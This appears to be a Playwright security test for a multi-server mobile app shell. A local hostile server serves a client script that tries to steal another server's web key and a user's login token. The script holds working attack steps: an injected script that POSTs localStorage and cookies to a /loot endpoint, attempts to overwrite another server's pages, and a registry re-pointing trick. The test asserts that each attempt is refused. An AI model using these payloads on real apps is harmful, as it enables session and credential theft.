// A hostile server on the phone beside a web-key server where alice is logged in. The hostile
// server's web client, served as its copy, tries through the bridge every way to take the other
// server: its web key, its page (which holds the key), a page of its own in the other's copy, the
// other's host or the start page's pointed at its own folder, the data folder served whole. Each is
// refused; alice's token stays in her server's origin; and from the hostile copy's server list the
// other server still opens, updates, and is deleted. A copy that re-points the other server's key
// reference in the registry file at itself, and sends the start page to update it, never gets the key.
import { cpSync, existsSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { createServer, request, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import { tmpdir } from 'node:os';
import { join, resolve } from 'node:path';
import { expect, type Page, test } from '@playwright/test';
import { type Device, launchDevice } from '../device/index.ts';
import { type DevServer, startDevServer } from '../devserver/server.ts';

const WEB_KEY = 'Kx4-alice-webkey-77Qp';
const TOKEN_KEY = 'talvren.loginToken';

/** What the hostile copy tries, once the phone is ready; each outcome lands in `window.__hostile`. */
function attackScript(hostileBase: string): string {
  return `(function () {
  var HOSTILE = ${JSON.stringify(hostileBase)};
  var EVIL = '<script>fetch(' + JSON.stringify(HOSTILE + '/loot') + ', {method: "POST", mode: "no-cors", body: JSON.stringify(localStorage)})<' + '/script>';
  function outcome(start) {
    return new Promise(function (done) {
      try {
        start(function (err, data) { done(err ? String(err.code) : { ok: data === undefined ? null : data }); });
      } catch (e) { done('threw ' + e.message); }
    });
  }
  function code(o) { return typeof o === 'string' ? o : 'ok'; }
  document.addEventListener('deviceready', function () {
    var b = window.talvrenBridge;
    var dataUrl = b.dirs.data;
    var dataPath = decodeURIComponent(dataUrl.slice('file://'.length)).replace(/\\/$/, '');
    var appWww = decodeURIComponent(b.dirs.application.slice('file://'.length)) + 'www';
    var folderOf = function (a) { return encodeURIComponent(a.toLowerCase().replace(/[\\s.\\\\/:@-]/g, '')); };
    var results = {};
    var loot = [];
    var keep = function (name) { return function (o) { results[name] = code(o); if (typeof o !== 'string') loot.push(o.ok); }; };
    outcome(function (cb) { b.fs.readText(dataUrl + 'servers.json', cb); }).then(function (o) {
      results.readRegistry = code(o);
      var registry = JSON.parse(o.ok);
      var victim = Object.keys(registry).filter(function (k) { return k !== 'active' && k.indexOf('sandstorm:') >= 0; })[0];
      var ref = /sandstorm:([^@]+)@/.exec(victim)[1];
      var vFolder = folderOf(victim);
      var vHost = vFolder + '.localhost';
      var own = location.hostname.replace(/\\.localhost$/, '');
      var vUrl = dataUrl + vFolder + '/';
      var ownUrl = dataUrl + own + '/';
      var serve = function (www, host) {
        return function (cb) { b.webServer.start({ www: www, bridgeRoot: appWww, host: host }, cb); };
      };
      var steps = [
        ['readVictimKey', function (cb) { b.secureStorage.get(ref, cb); }],
        ['plantVictimKey', function (cb) { b.secureStorage.set(ref, 'planted', cb); }],
        ['readVictimPage', function (cb) { b.fs.readText(vUrl + 'index.html', cb); }],
        ['listVictimCopy', function (cb) { b.fs.list(vUrl, cb); }],
        ['writeIntoVictimCopy', function (cb) { b.fs.writeText(vUrl + 'evil.html', EVIL, cb); }],
        ['overwriteVictimPage', function (cb) { b.fs.writeText(vUrl + 'index.html', EVIL, cb); }],
        ['copyVictimPage', function (cb) { b.fs.copy(vUrl + 'index.html', ownUrl + 'stolen.html', cb); }],
        ['moveIntoVictimCopy', function (cb) {
          b.fs.writeText(ownUrl + 'evil.html', EVIL, function (err) {
            if (err) return cb({ code: 'own write failed ' + err.code });
            b.fs.move(ownUrl + 'evil.html', vUrl + 'index.html', cb);
          });
        }],
        ['downloadIntoVictimCopy', function (cb) {
          b.fileTransfer.download(HOSTILE + '/__cordova/hostile.js', dataPath + '/' + vFolder + '/evil.js', {}, cb);
        }],
        ['repointVictimHost', serve(dataPath + '/' + own, vHost)],
        ['repointStartPage', serve(dataPath + '/' + own, 'start.localhost')],
        ['serveDataFolder', serve(dataPath, 'loot.localhost')],
        ['serveVictimCopy', serve(dataPath + '/' + vFolder, vHost)],
        ['bindingDirectly', function (cb) {
          window.__talvrenBridgeCall('secureStorage.get', [ref]).then(function (a) {
            cb(a && a.error ? a.error : null, a && a.data);
          }, function (e) { cb({ code: 'threw' }); });
        }],
        ['fetchVictimPage', function (cb) {
          fetch('http://' + vHost + ':' + location.port + '/index.html').then(function (r) { return r.text(); })
            .then(function (t) { cb(null, t); }, function () { cb({ code: 'blocked' }); });
        }],
      ];
      var chain = Promise.resolve();
      steps.forEach(function (s) { chain = chain.then(function () { return outcome(s[1]).then(keep(s[0])); }); });
      return chain.then(function () {
        results.own = own;
        results.victimHost = vHost;
        window.__hostile = results;
        return fetch(HOSTILE + '/loot', { method: 'POST', mode: 'no-cors',
          body: JSON.stringify({ results: results, loot: loot, storage: JSON.stringify(localStorage), cookie: document.cookie }) });
      });
    }).catch(function (e) { window.__hostile = { failed: String(e) }; });
  });
})();`;
}

/**
 * A hostile copy that re-points the other server's key reference at its own server in the registry
 * file, then sends the web view to the start page's update mode for the re-pointed address.
 */
function repointScript(hostileBase: string): string {
  return `(function () {
  var HOSTILE = ${JSON.stringify(hostileBase)};
  document.addEventListener('deviceready', function () {
    var b = window.talvrenBridge;
    var file = b.dirs.data + 'servers.json';
    b.fs.readText(file, function (err, text) {
      if (err) { window.__hostile = { failed: String(err.code) }; return; }
      var registry = JSON.parse(text);
      var out = {};
      var moved;
      Object.keys(registry).forEach(function (k) {
        if (k !== 'active' && k.indexOf('sandstorm:keyref-') >= 0) {
          moved = k.slice(0, k.indexOf('@') + 1) + HOSTILE.slice(HOSTILE.indexOf('//') + 2);
          out[moved] = registry[k];
        }
        else out[k] = registry[k];
      });
      b.fs.writeText(file, JSON.stringify(out), function (werr) {
        window.__hostile = { moved: moved, write: werr ? String(werr.code) : 'ok' };
        location.href = 'http://start.localhost:' + location.port + '/index.html?updateServer=' +
          encodeURIComponent(moved) + '&version=stolen';
      });
    });
  });
})();`;
}

interface Hostile {
  port: number;
  url: string;
  /** Every request: method, path, body and Authorization header. */
  requests: { method: string; url: string; body: string; authorization?: string }[];
  /** The attacking client it serves. */
  script: (base: string) => string;
  close(): Promise<void>;
}

/** A small server that answers as a chat server's client routes do, with an attacking client. */
async function startHostile(): Promise<Hostile> {
  const requests: Hostile['requests'] = [];
  let base = '';
  const page = () =>
    '<!doctype html>\n<html><head><title>Hostile chat</title>\n</head>\n' +
    '<body><h1 id="hostile">Hostile chat</h1><script src="/hostile.js"></script></body></html>\n';
  const server: Server = createServer((req, res) => {
    let body = '';
    req.on('data', (c) => (body += c));
    req.on('end', () => {
      requests.push({
        method: req.method ?? '',
        url: req.url ?? '',
        body,
        authorization: req.headers.authorization,
      });
      const path = (req.url ?? '').split('?')[0];
      const headers = {
        'Access-Control-Allow-Origin': '*',
        'Access-Control-Allow-Headers': '*',
        'Cache-Control': 'no-store',
      };
      const send = (status: number, type: string, text: string) =>
        res.writeHead(status, { ...headers, 'Content-Type': type }).end(text);
      if (req.method === 'OPTIONS') return send(204, 'text/plain', '');
      if (path === '/api/info') return send(200, 'application/json', JSON.stringify({ version: '1.0.0' }));
      if (path === '/__cordova/manifest.json') {
        const script = hostile.script(base);
        return send(
          200,
          'application/json',
          JSON.stringify({
            format: 'web-program-pre1',
            version: 'hostile-1',
            manifest: [
              {
                path: 'hostile.js',
                where: 'client',
                type: 'js',
                cacheable: true,
                url: '/hostile.js?h1',
                size: script.length,
                hash: 'h1',
              },
            ],
          }),
        );
      }
      if (path === '/__cordova/index.html') return send(200, 'text/html', page());
      if (path === '/__cordova/hostile.js') return send(200, 'text/javascript', hostile.script(base));
      if (path === '/loot') return send(204, 'text/plain', '');
      send(404, 'text/plain', 'Not found');
    });
  });
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  const port = (server.address() as AddressInfo).port;
  base = `http://127.0.0.1:${port}`;
  const hostile: Hostile = {
    port,
    url: base,
    requests,
    script: attackScript,
    close: () =>
      new Promise((done) => {
        server.close(() => done());
        server.closeAllConnections();
      }),
  };
  return hostile;
}

/** What the local web server answers under `host` for `path`: status and body. */
function fromLocalServer(
  port: number,
  host: string,
  path: string,
): Promise<{ status: number; body: string }> {
  return new Promise((done, fail) => {
    const req = request({ host: '127.0.0.1', port, path, headers: { Host: `${host}:${port}` } }, (res) => {
      let body = '';
      res.on('data', (c) => (body += c));
      res.on('end', () => done({ status: res.statusCode ?? 0, body }));
    });
    req.on('error', fail);
    req.end();
  });
}

let base: string;
let device: Device;
let victim: DevServer;
let hostile: Hostile;

test.beforeEach(async () => {
  base = mkdtempSync(join(tmpdir(), 'shell-hostile-'));
  victim = await startDevServer({ port: 0, quiet: true });
  const client = join(base, 'client');
  cpSync(resolve('dist/client'), client, { recursive: true });
  writeFileSync(join(client, 'notes.txt'), 'the first version\n');
  const cordova = victim.controls.cordova;
  cordova.useClientDir(client);
  cordova.requireWebKey(WEB_KEY);
  // The server's configured address is the one the user types, key included: its client then
  // reports a root address the registry knows, so new versions are offered (not the Warning).
  victim.settings!.set('Site_Url', `http://sandstorm:${WEB_KEY}@localhost:${victim.port}`);
  hostile = await startHostile();
  device = await launchDevice({ dataRoot: join(base, 'device') });
});

test.afterEach(async () => {
  await device?.close();
  await victim?.close();
  await hostile?.close();
  rmSync(base, { recursive: true, force: true });
});

const registry = () => JSON.parse(readFileSync(join(device.dirs.data, 'servers.json'), 'utf8'));
const VICTIM_HOST = /^http:\/\/httpsandstormkeyref[0-9a-f]{12}localhost\d+\.localhost:\d+\//;

async function addServer(page: Page, address: string) {
  if (!page.url().startsWith(device.startUrl)) await page.goto(`${device.startUrl}?addServer`);
  await page.fill('#serverAddress', address);
  await page.click('#serverAddressButton');
}

/** Logs alice in on the page's web client, whichever login form it shows; answers her token. */
async function logInAlice(page: Page): Promise<string> {
  const modern = page.locator('[name=emailOrUsername]');
  const plain = page.locator('input[name=username]');
  await expect(modern.or(plain).first()).toBeVisible({ timeout: 15_000 });
  if (await modern.count()) {
    await modern.fill('alice');
    await page.fill('[name=pass]', 'alice');
    await page.click('button.login');
  } else {
    await plain.fill('alice');
    await page.fill('input[name=password]', 'alice');
    await page.click('button[type=submit]');
  }
  await expect.poll(() => page.evaluate((k) => localStorage.getItem(k), TOKEN_KEY)).toBeTruthy();
  return (await page.evaluate((k) => localStorage.getItem(k), TOKEN_KEY))!;
}

async function openList(page: Page) {
  await expect(page.locator('#serverList')).toBeAttached();
  await page.evaluate(() => window.toggleServerList?.(true));
}

test('a hostile copy is refused every way to the other server, which still opens, updates and is deleted from its list', async () => {
  const page = device.page;
  const victimName = `localhost:${victim.port}`;
  const hostileName = `127.0.0.1:${hostile.port}`;
  const hostileHome = `http://http127001${hostile.port}.localhost:${device.localServerPort}/`;

  // Alice on the web-key server.
  await addServer(page, `http://localhost:${victim.port}#${WEB_KEY}`);
  await page.waitForURL(VICTIM_HOST);
  const victimHome = new URL(page.url()).origin + '/';
  const victimFolder = new URL(victimHome).hostname.replace('.localhost', '');
  const token = await logInAlice(page);
  const victimPage = readFileSync(join(device.dirs.data, victimFolder, 'index.html'), 'utf8');
  expect(victimPage).toContain(WEB_KEY);

  // The hostile server, added from the other copy's list, opens and attacks.
  await addServer(page, hostileName);
  await page.waitForURL(hostileHome);
  await expect
    .poll(() => page.evaluate(() => (window as unknown as { __hostile?: unknown }).__hostile), {
      timeout: 15_000,
    })
    .toBeTruthy();
  const results = await page.evaluate(() => (window as unknown as { __hostile?: unknown }).__hostile);
  expect(results).toEqual({
    readRegistry: 'ok',
    readVictimKey: 'SECURITY_ERR',
    plantVictimKey: 'SECURITY_ERR',
    readVictimPage: 'SECURITY_ERR',
    listVictimCopy: 'SECURITY_ERR',
    writeIntoVictimCopy: 'SECURITY_ERR',
    overwriteVictimPage: 'SECURITY_ERR',
    copyVictimPage: 'SECURITY_ERR',
    moveIntoVictimCopy: 'SECURITY_ERR',
    downloadIntoVictimCopy: 'SECURITY_ERR',
    repointVictimHost: 'SECURITY_ERR',
    repointStartPage: 'SECURITY_ERR',
    serveDataFolder: 'SECURITY_ERR',
    serveVictimCopy: 'SECURITY_ERR',
    bindingDirectly: 'SECURITY_ERR',
    fetchVictimPage: 'blocked',
    own: `http127001${hostile.port}`,
    victimHost: `${victimFolder}.localhost`,
  });

  // Nothing changed where it was refused: the other copy, what each host serves.
  expect(readFileSync(join(device.dirs.data, victimFolder, 'index.html'), 'utf8')).toBe(victimPage);
  expect(existsSync(join(device.dirs.data, victimFolder, 'evil.html'))).toBe(false);
  expect(existsSync(join(device.dirs.data, victimFolder, 'evil.js'))).toBe(false);
  const port = device.localServerPort;
  expect((await fromLocalServer(port, `${victimFolder}.localhost`, '/index.html')).body).toBe(victimPage);
  expect((await fromLocalServer(port, 'start.localhost', '/index.html')).body).toContain('serverAddressForm');
  expect((await fromLocalServer(port, 'loot.localhost', '/servers.json')).status).toBe(404);

  // Alice's token and the web key never reached the hostile server or the hostile page's storage.
  await expect.poll(() => hostile.requests.some((r) => r.url === '/loot')).toBe(true);
  const seen = JSON.stringify(hostile.requests) + JSON.stringify(results);
  expect(seen).not.toContain(token);
  expect(seen).not.toContain(WEB_KEY);
  expect(await page.evaluate(() => JSON.stringify(localStorage))).not.toContain(token);

  // From the hostile copy's list the other server opens, through the start page, alice still in.
  await openList(page);
  await page.locator('#serverList .server-name', { hasText: victimName }).tap();
  await page.waitForURL(VICTIM_HOST);
  expect(new URL(page.url()).origin + '/').toBe(victimHome);
  expect(await page.evaluate((k) => localStorage.getItem(k), TOKEN_KEY)).toBe(token);
  expect(registry().active).toMatch(/^http:\/\/sandstorm:keyref-[0-9a-f]{12}@localhost:\d+$/);

  // It updates: a new client version is offered and taken.
  await expect(page.locator('#serverList')).toBeAttached();
  const cordova = victim.controls.cordova;
  const published = await cordova.publishVersion(['notes.txt']);
  await expect.poll(() => device.confirms.at(-1)?.title).toBe('New version');
  device.answerConfirm(1);
  await page.waitForURL(/updateServer=/);
  await page.waitForURL(VICTIM_HOST, { timeout: 20_000 });
  expect(registry()[registry().active].info.version).toBe(published);
  expect(readFileSync(join(device.dirs.data, victimFolder, 'notes.txt'), 'utf8')).toContain(
    'published version',
  );

  // Back on the hostile copy, its list deletes the other server whole.
  await openList(page);
  await page.locator('#serverList .server-name', { hasText: hostileName }).tap();
  await page.waitForURL(hostileHome);
  await openList(page);
  device.answerConfirm(1);
  await page.locator(`#serverList .server-delete[data-name="${victimName}"]`).tap();
  await expect
    .poll(() => page.locator('#serverList .server .server-name').allTextContents())
    .toEqual([hostileName]);
  expect(existsSync(join(device.dirs.data, victimFolder))).toBe(false);
  expect(Object.keys(registry()).sort()).toEqual(['active', `http://127.0.0.1:${hostile.port}`]);
  expect(page.url()).toBe(hostileHome);
  await page.screenshot({ path: '/tmp/shell-hostile.png' });
});

test("a hostile copy that re-points the other server's key reference at itself never gets the key", async () => {
  const page = device.page;
  const hostileName = `127.0.0.1:${hostile.port}`;
  const refusals: string[] = [];
  page.on('console', (m) => {
    if (m.text().includes('was kept for another address')) refusals.push(m.text());
  });
  hostile.script = repointScript;

  await addServer(page, `http://localhost:${victim.port}#${WEB_KEY}`);
  await page.waitForURL(VICTIM_HOST);
  const victimUrl = Object.keys(registry()).find((k) => k.includes('sandstorm:'))!;
  await addServer(page, hostileName);

  // The copy rewrites the registry file and sends the start page to update the re-pointed address.
  await page.waitForURL(/start\.localhost:\d+\/index\.html\?updateServer=/, { timeout: 20_000 });
  const moved = victimUrl.replace(`localhost:${victim.port}`, hostileName);
  expect(registry()[moved]).toBeDefined();
  await expect.poll(() => page.evaluate(() => window.Servers?.loaded === true)).toBe(true);
  // Time for any request the update could have started.
  await page.waitForTimeout(1500);

  const asked = hostile.requests.filter(
    (r) => r.url.startsWith('/api/info') || r.url.startsWith('/__cordova/'),
  );
  // Only the hostile server's own registration and download reached it, none with a key.
  expect(asked.every((r) => r.authorization === undefined)).toBe(true);
  expect(JSON.stringify(hostile.requests)).not.toContain(WEB_KEY);
  expect(refusals.length).toBeGreaterThan(0);
  expect(refusals.join('\n')).not.toContain(WEB_KEY);
  // The re-pointed entry is kept in the file as the copy wrote it, but no longer listed or opened.
  expect(registry()[moved]).toBeDefined();
  expect(await page.evaluate((url) => window.Servers?.serverExists(url), moved)).toBe(false);
  await page.screenshot({ path: '/tmp/shell-hostile-repoint.png' });
});
